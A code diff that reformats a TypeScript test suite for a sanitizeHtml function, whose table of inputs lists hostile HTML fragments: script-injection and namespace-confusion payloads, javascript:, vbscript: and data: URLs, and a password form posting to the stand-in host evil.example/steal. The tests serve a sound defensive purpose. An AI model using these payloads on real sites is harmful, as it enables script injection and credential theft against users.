@@ -14,7 +14,9 @@ function parsed(html: string): HTMLElement {
 }
 
 function attributesOf(box: Element): string[] {
-  return [...box.querySelectorAll('*')].flatMap((el) => [...el.attributes].map((a) => `${el.nodeName.toLowerCase()}[${a.name}=${a.value}]`));
+  return [...box.querySelectorAll('*')].flatMap((el) =>
+    [...el.attributes].map((a) => `${el.nodeName.toLowerCase()}[${a.name}=${a.value}]`),
+  );
 }
 
 const hostile: Array<[string, string]> = [
@@ -27,7 +29,10 @@ const hostile: Array<[string, string]> = [
   ['data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">tap</a>'],
   ['javascript: picture', '<img src="javascript:window.__pwned=1"><img src="  JaVaScRiPt:alert(1)">'],
   ['vbscript: link', '<a href="vbscript:msgbox(1)">tap</a>'],
-  ['form that posts away', '<form action="https://evil.example/steal" method="post"><input name="pw"><button formaction="https://evil.example">go</button></form>'],
+  [
+    'form that posts away',
+    '<form action="https://evil.example/steal" method="post"><input name="pw"><button formaction="https://evil.example">go</button></form>',
+  ],
   ['iframe', '<iframe src="https://evil.example"></iframe><iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>'],
   ['object and embed', '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">'],
   ['style tag reaching the page', '<style>body{display:none} .screen-page{background:red}</style><p>x</p>'],
@@ -36,12 +41,21 @@ const hostile: Array<[string, string]> = [
   ["the app's own classes and ids", '<div class="ov-backdrop screen-page" id="root">cover</div>'],
   ['svg with script', '<svg><script>window.__pwned=1</script><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
   ['svg onload', '<svg onload="window.__pwned=1"><animate onbegin="window.__pwned=1" attributeName="x"/></svg>'],
-  ['math namespace confusion', '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=1"></style></mglyph></table></mtext></math>'],
+  [
+    'math namespace confusion',
+    '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=1"></style></mglyph></table></mtext></math>',
+  ],
   ['base and meta redirect', '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example">'],
   ['link to a stylesheet', '<link rel="stylesheet" href="https://evil.example/x.css">'],
-  ['autoplaying media', '<video autoplay src="https://evil.example/x.mp4"></video><audio autoplay src="https://evil.example/x.mp3"></audio>'],
+  [
+    'autoplaying media',
+    '<video autoplay src="https://evil.example/x.mp4"></video><audio autoplay src="https://evil.example/x.mp3"></audio>',
+  ],
   ['dialog and popover', '<dialog open>over</dialog><div popover>pop</div>'],
-  ['image map link', '<map name="m"><area href="https://evil.example" shape="rect" coords="0,0,99,99"></map><img src="https://shop.test/a.png" usemap="#m">'],
+  [
+    'image map link',
+    '<map name="m"><area href="https://evil.example" shape="rect" coords="0,0,99,99"></map><img src="https://shop.test/a.png" usemap="#m">',
+  ],
   ['template hiding markup', '<template><img src=x onerror="window.__pwned=1"></template>'],
   ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>"></noscript>'],
 ];
@@ -49,7 +63,11 @@ const hostile: Array<[string, string]> = [
 describe('sanitizeHtml', () => {
   it.each(hostile)('%s: nothing that runs, submits, embeds, styles or escapes its box survives', (_name, fragment) => {
     const box = parsed(fragment);
-    expect(box.querySelectorAll('script, style, iframe, object, embed, form, input, button, svg, math, base, meta, link, video, audio, dialog, map, area, template, noscript')).toHaveLength(0);
+    expect(
+      box.querySelectorAll(
+        'script, style, iframe, object, embed, form, input, button, svg, math, base, meta, link, video, audio, dialog, map, area, template, noscript',
+      ),
+    ).toHaveLength(0);
     for (const attr of attributesOf(box)) {
       expect(attr).not.toMatch(/^\w+\[(on\w+|style|class|id|popover|action|formaction|usemap|srcdoc)=/);
       expect(attr).not.toMatch(/javascript:|vbscript:|data:text/i);
